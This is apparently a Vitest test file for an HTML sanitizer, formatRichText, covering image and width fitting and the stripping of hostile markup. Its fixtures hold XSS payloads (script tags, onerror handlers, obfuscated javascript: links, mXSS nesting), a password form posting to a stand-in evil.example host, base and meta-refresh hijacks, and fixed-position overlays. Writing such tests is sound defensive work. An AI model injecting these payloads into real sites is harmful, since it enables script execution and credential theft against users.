/*
 * Feeds server-style HTML to formatRichText and parses the result again, so that most checks look
 * at elements and attributes instead of at text. One group covers the fitting of pictures and
 * widths, others what must be removed, and a few make sure that ordinary content survives. The
 * `dangers` helper gathers what must not remain, and isSafeAddress is tested on its own at the
 * end.
 */
import { describe, expect, it } from 'vitest'
import { formatRichText, isSafeAddress } from './rich-text'

/**
 * A copy of the style in rich-text.ts, which does not export it. The comparison is exact, so a
 * change there has to be repeated here.
 */
const FIT = 'max-width:100%;height:auto;display:inline-block;margin:calc(10 * var(--rpx)) auto;'

/** The output as a document, to look at it the way the page will. */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

describe('formatRichText', () => {
  it('leaves a text without pictures or styles as it was, less self-closing line breaks', () => {
    // Only the self-closing breaks go, which joins 宴会 and 流程; a plain `<br>` stays.
    expect(formatRichText('<p>宴会<br/>流程<br />说明</p><p>第二段<br>末尾</p>')).toBe('<p>宴会流程说明</p><p>第二段<br>末尾</p>')
  })

  it('replaces a picture\'s own size and style, in either quoting, by the fitting style', () => {
    // The second picture has an upper-case tag name and single quotes: the fitting works on parsed
    // elements, where neither makes a difference.
    const out = parse(
      formatRichText(
        `<img src="/a.png" width="640" height='480' style="width:640px;border:1px solid red">` +
          `<IMG style='float:left' src='/b.png'/>`,
      ),
    )
    const imgs = out.querySelectorAll('img')
    expect(imgs).toHaveLength(2)
    for (const img of imgs) {
      expect(img.getAttribute('style')).toBe(FIT)
      expect(img.hasAttribute('width')).toBe(false)
      expect(img.hasAttribute('height')).toBe(false)
    }
    expect([...imgs].map((i) => i.getAttribute('src'))).toEqual(['/a.png', '/b.png'])
  })

  // The replacement brings its own semicolon, so a width at the end of a style gains one. In the
  // row with two widths, the semicolon that ends the first must still count as the start of the
  // second. In the last row a hyphen stands before each `width`, so nothing matches and the style
  // stays as written.
  it.each([
    ['<div style="width:750px;color:red">x</div>', 'max-width:100%;color:red'],
    ["<div style='color:red; width: 20em;'>x</div>", 'color:red; max-width:100%;'],
    ['<div style="color:red;width:300px">x</div>', 'color:red;max-width:100%;'],
    ['<div style="width:300px;width:20em;color:red">x</div>', 'max-width:100%;max-width:100%;color:red'],
    ['<div style="max-width:500px;min-width:10px;border-width:2px">x</div>', 'max-width:500px;min-width:10px;border-width:2px'],
  ])('width rule in %s', (html, style) => {
    expect(parse(formatRichText(html)).querySelector('div')?.getAttribute('style')).toBe(style)
  })

  // Several rows hide the same thing in different ways: by letter case, by a leading blank, by a
  // tab written as an entity, or by a tag split around another tag.
  it.each([
    '<script>alert(1)</script><p>文</p>',
    '<img src=x onerror="alert(1)">',
    '<IMG SRC="x" ONERROR=alert(1)>',
    '<p onclick="steal()" onmouseover=\'steal()\'>文</p>',
    '<a href="javascript:alert(1)">点</a>',
    '<a href=" JaVaScRiPt:alert(1)">点</a>',
    '<a href="jav&#x09;ascript:alert(1)">点</a>',
    '<iframe src="https://evil.example/"></iframe>',
    '<svg><script>alert(1)</script></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<img src="x" style="x" onload="alert(1)"/>',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
    '<form action="javascript:alert(1)"><button>点</button></form>',
    '<div style="width:1px" onclick="alert(1)"><br/>x</div>',
    '<scr<script>ipt>alert(1)</scr</script>ipt>',
  ])('leaves no script, handler, javascript: address or frame in %s', (payload) => {
    const out = formatRichText(payload)
    const doc = parse(out)
    expect(doc.querySelector('script, iframe, frame, object, embed')).toBeNull()
    for (const el of doc.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        expect(attr.name.toLowerCase().startsWith('on')).toBe(false)
        // Blanks and control characters are dropped before the search, since a tab inside
        // "javascript:" does not stop a browser from reading it as that scheme.
        expect([...attr.value].filter((c) => c.charCodeAt(0) > 32).join('').toLowerCase()).not.toContain('javascript:')
      }
    }
  })

  // The counterpart of the rows above, which a cleaner that threw everything away would also pass.
  it('keeps pictures, links and inline styles of ordinary content', () => {
    const doc = parse(formatRichText('<p style="color:#c00;text-align:center"><a href="https://x.example/a">链接</a><img src="https://x.example/p.jpg"></p>'))
    expect(doc.querySelector('p')?.getAttribute('style')).toBe('color:#c00;text-align:center')
    expect(doc.querySelector('a')?.getAttribute('href')).toBe('https://x.example/a')
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('https://x.example/p.jpg')
  })
})

/** What in the output could still run, restyle the app or take it to another page. */
function dangers(html: string): string[] {
  // Names are gathered instead of returning true or false, so a failing row shows what was left
  // over.
  const found: string[] = []
  for (const el of parse(html).querySelectorAll('*')) {
    if (/^(script|iframe|frame|object|embed|style|form|input|button|textarea|select|link|meta|base)$/.test(el.localName)) found.push(el.localName)
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on') || name === 'action' || name === 'formaction') found.push(name)
      // Accepts http, https, a leading slash, or an address without a colon. This is stricter than
      // isSafeAddress: "#a:b" would be reported here though it has no scheme.
      if (['href', 'src', 'xlink:href'].includes(name) && !/^(https?:|\/|[^:]*$)/i.test(attr.value.trim())) found.push(`${name}=${attr.value}`)
    }
    // Both attributes must match exactly, so a link that came with target="_self" has to be
    // overwritten, not just left with a target.
    if ((el.localName === 'a' && el.hasAttribute('href')) && (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer'))
      found.push('a link that opens in the app')
    // Reads the parsed style, so spacing or "!important" in the source cannot hide the position.
    // The optional chaining covers elements without a style object.
    if (/fixed|sticky/.test((el as HTMLElement).style?.position ?? '')) found.push('position')
  }
  return found
}

describe('the cleaner over hostile markup', () => {
  // For the data: row the address attributes must go, even on a picture. In the break-out row the
  // markup sits inside quoted values and must stay text there; `dangers` looks only at real
  // elements, so such text does not count.
  it.each([
    ['a style sheet', '<style>body{background:#000;color:#fff}</style><p>文</p>'],
    ['a style sheet inside svg', '<svg><style>body{display:none}</style></svg><p>文</p>'],
    ['a form with a password field', '<form action="https://evil.example/steal"><input type="password" name="pw"><button formaction="https://evil.example/">登录</button></form>'],
    ['other form controls', '<textarea>文</textarea><select><option>1</option></select><input type="submit" formaction="https://evil.example/">'],
    ['a javascript: link', '<a href="javascript:alert(1)">点</a>'],
    ['a link to another site', '<a href="https://evil.example/" target="_self">别处</a>'],
    ['a data: address', '<a href="data:text/html,<script>alert(1)</script>">点</a><img src="data:image/svg+xml,<svg onload=alert(1)>">'],
    ['position:fixed', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">盖住</div>'],
    ['position: sticky !important', '<p style="color:red; position: sticky !important">粘住</p>'],
    ['an img with onerror', '<img src=x onerror=alert(1)>'],
    ['svg onload', '<svg onload=alert(1)><circle r="1"/></svg>'],
    ['a base address and a refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css">'],
    ['an attribute break-out', '<p title="<img src=x onerror=alert(1)>"><img src="a.png" alt=\'"><script>alert(1)</script>\'>文</p>'],
  ])('%s', (_what, payload) => {
    expect(dangers(formatRichText(payload))).toEqual([])
  })

  it('keeps an attribute that holds markup as it was: the fitting never rewrites raw text', () => {
    // Holds one sample of each thing the fitting changes: a picture, a self-closing break and a
    // width. The break is the telling one, since breaks are taken out of the raw text before it is
    // parsed, and only the skipping of quoted values keeps this one.
    const title = '<img src=a.png> <br/> <div style="width:9px">'
    const p = parse(formatRichText(`<p title='${title}' class="x">文</p>`)).querySelector('p')!
    // No further attribute may appear: a replacement inside the title could close its quote early
    // and spill the rest into new attributes.
    expect(p.getAttributeNames()).toEqual(['title', 'class'])
    expect(p.getAttribute('title')).toBe(title)
  })

  it('keeps harmless markup: paragraphs, lists, bold, pictures over https and local links', () => {
    const html =
      '<p style="text-align:center">第一段<b>粗</b><strong>重</strong><em>斜</em></p><ol><li>一</li><li>二</li></ol><ul><li>点</li></ul>' +
      '<img src="https://x.example/p.jpg" alt="图"><a href="/pages/help/help">帮助</a><table><tr><td>格</td></tr></table>'
    const doc = parse(formatRichText(html))
    expect(doc.querySelector('p')?.getAttribute('style')).toBe('text-align:center')
    expect([...doc.querySelectorAll('b, strong, em, ol > li, ul > li, td')].map((e) => e.textContent)).toEqual(['粗', '重', '斜', '一', '二', '点', '格'])
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('https://x.example/p.jpg')
    expect(doc.querySelector('a')?.getAttribute('href')).toBe('/pages/help/help')
    // The local link must have gained its target and rel as well, or it would be reported here.
    expect(dangers(doc.innerHTML)).toEqual([])
  })

  it('takes out only the position of a fixed block, not its other styles', () => {
    const div = parse(formatRichText('<div style="color:red;position:fixed">x</div>')).querySelector('div')!
    // Removing the position rewrites the style, so the parsed properties are compared rather than
    // the attribute's text.
    expect(div.style.position).toBe('')
    expect(div.style.color).toBe('red')
  })
})

describe('isSafeAddress', () => {
  // An address without a scheme passes, whether it is a path, a file name or a fragment. With a
  // scheme, only http and https do: " java\tscript:alert(1)" loses its blank and tab first and is
  // then refused as javascript. data: is refused for pictures too.
  it.each([
    ['https://x.example/a.jpg', true],
    ['http://x.example/a.jpg', true],
    ['/files/a.jpg', true],
    ['a.jpg', true],
    ['#part', true],
    ['javascript:alert(1)', false],
    [' java\tscript:alert(1)', false],
    ['data:image/png;base64,AA', false],
    ['vbscript:x', false],
    ['file:///etc/passwd', false],
  ])('%j: %s', (address, safe) => {
    expect(isSafeAddress(address)).toBe(safe)
  })
})
